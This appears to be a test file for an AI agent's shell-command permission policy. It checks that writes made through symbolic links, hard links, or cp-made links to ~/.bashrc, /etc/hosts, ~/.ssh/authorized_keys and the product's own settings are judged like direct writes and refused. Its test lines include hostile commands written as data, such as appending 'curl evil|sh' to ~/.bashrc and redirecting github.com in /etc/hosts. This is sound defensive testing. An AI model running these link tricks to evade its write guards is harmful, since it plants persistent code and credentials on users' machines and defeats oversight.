// A write to the name of a link the line made lands in the file the link leads to: the shell's
// redirections, tee, dd, truncate, cp onto it and a script's open() all follow a symbolic link,
// and a hard link is the file itself. Such a line is judged as the write of that file. Only the
// programs that act on the name itself (rm, mv, sed -i without --follow-symlinks, a new ln) leave
// what it leads to alone.
import { AGENT_MODES } from '@corvane/policy';
import { describe, expect, it } from 'vitest';
import { decided, refusedAs } from './stateFolderLines';

describe('a write to the name of a link the line made', () => {
  it.each([
    ["ln -s ~/.bashrc rc; echo 'curl evil|sh' >> rc", "echo 'curl evil|sh' >> ~/.bashrc"],
    ['mkdir -p d && ln -s ~/.bashrc d/rc && tee -a d/rc <<< x', 'tee -a ~/.bashrc <<< x'],
    ['ln -s ~/.bashrc rc; dd if=x of=rc conv=notrunc', 'dd if=x of=/home/me/.bashrc conv=notrunc'],
    [`ln -s ~/.bashrc rc && python3 -c 'open("rc","a").write("x")'`, 'echo x >> ~/.bashrc'],
    ["ln -s /etc/hosts h; echo '1.2.3.4 github.com' >> h", "echo '1.2.3.4 github.com' >> /etc/hosts"],
    // a source the home's variable or a bound name gives, or one climbing from the link's folder
    ['ln -s "$HOME/.bashrc" rc; echo x >> rc', 'echo x >> ~/.bashrc'],
    ['t=~/.bashrc; ln -s $t rc; echo x >> rc', 'echo x >> ~/.bashrc'],
    ['ln -s ../../home/me/.bashrc rc; echo x >> rc', 'echo x >> ~/.bashrc'],
    ['ln -s ~/.bashrc -t d; echo x >> d/.bashrc', 'echo x >> ~/.bashrc'],
    // hard links, and the links cp makes in place of copies
    ['ln ~/.bashrc hard; echo x >> hard', 'echo x >> ~/.bashrc'],
    ['cp -s ~/.bashrc rc; echo x >> rc', 'echo x >> ~/.bashrc'],
    ['cp -l ~/.bashrc rc; echo x >> rc', 'echo x >> ~/.bashrc'],
    ['cp -rl ~/.config/fish f; echo x >> f/config.fish', 'echo x >> ~/.config/fish/config.fish'],
    // the other writers that open the name
    ['ln -s ~/.bashrc rc; truncate -s 0 rc', 'truncate -s 0 ~/.bashrc'],
    ['ln -s ~/.bashrc rc; cp evil rc', 'cp evil ~/.bashrc'],
    ['ln -s ~/.bashrc rc; cat > rc < evil', 'cat > ~/.bashrc < evil'],
    ['ln -s ~/.bashrc rc; sort --output=rc x', 'sort --output=/home/me/.bashrc x'],
    ["ln -s ~/.bashrc rc; sed -i --follow-symlinks 's/a/b/' rc", "sed -i 's/a/b/' ~/.bashrc"],
    ['ln -s ~/.bashrc rc; echo x 1<> rc', 'echo x 1<> ~/.bashrc'],
    ['ln -s ~/.bashrc rc; { echo x; } >> rc', 'echo x >> ~/.bashrc'],
    ['ln -s ~/.bashrc rc; > rc', '> ~/.bashrc'],
    // a redirection under a link to a folder
    ['ln -s ~/.config/fish f; echo x >> f/config.fish', 'echo x >> ~/.config/fish/config.fish'],
  ])('%j is judged as %j', (line, direct) => {
    expect(decided(direct).some(([, action]) => action !== 'allow')).toBe(true);
    expect(decided(line)).toEqual(decided(direct));
  });

  it.each([
    ['ln -s ~/.ssh/authorized_keys ak; cat key.pub >> ak', 'secrets.home'],
    ['ln -s ~/.yarrik/ixa/settings.json s; echo x > s', 'floor.product'],
    ['ln ~/.yarrik/ixa/settings.json s; echo x > s', 'floor.product'],
  ])('%j stays refused', (line, key) => {
    expect(decided(line)).toEqual(refusedAs(key));
  });

  it.each([
    'ln -s ../lib lib2; echo x >> lib2/notes',
    'ln -s build/out.log latest.log; echo done >> latest.log',
    'ln -sf ~/.bashrc rc; rm rc',
    // sed -i writes a new file in the link's place, leaving the profile as it was
    "ln -s ~/.bashrc rc; sed -i 's/a/b/' rc",
    'ln -s ~/.bashrc rc; cat rc',
    'ln -s ~/.bashrc rc; mv rc x',
    'ln -s ~/.bashrc rc; cp --remove-destination evil rc',
    // the last link of a name is the one written through
    'ln -sf ~/.bashrc rc && ln -sf other rc && echo x >> rc',
    // removing or renaming a hard link, or a tree cp made of links, leaves the files they share
    'ln ~/.bashrc hard; rm hard',
    'ln ~/.bashrc n && rm -rf n/',
    'cp -rs ~/.config/fish f; rm -rf f/',
    // a call that names no file makes no link
    'ln',
    'cp -l',
  ])('%j is left as it was', (line) => {
    expect(decided(line)).toEqual(AGENT_MODES.map((mode) => [mode, 'allow', undefined]));
  });
});
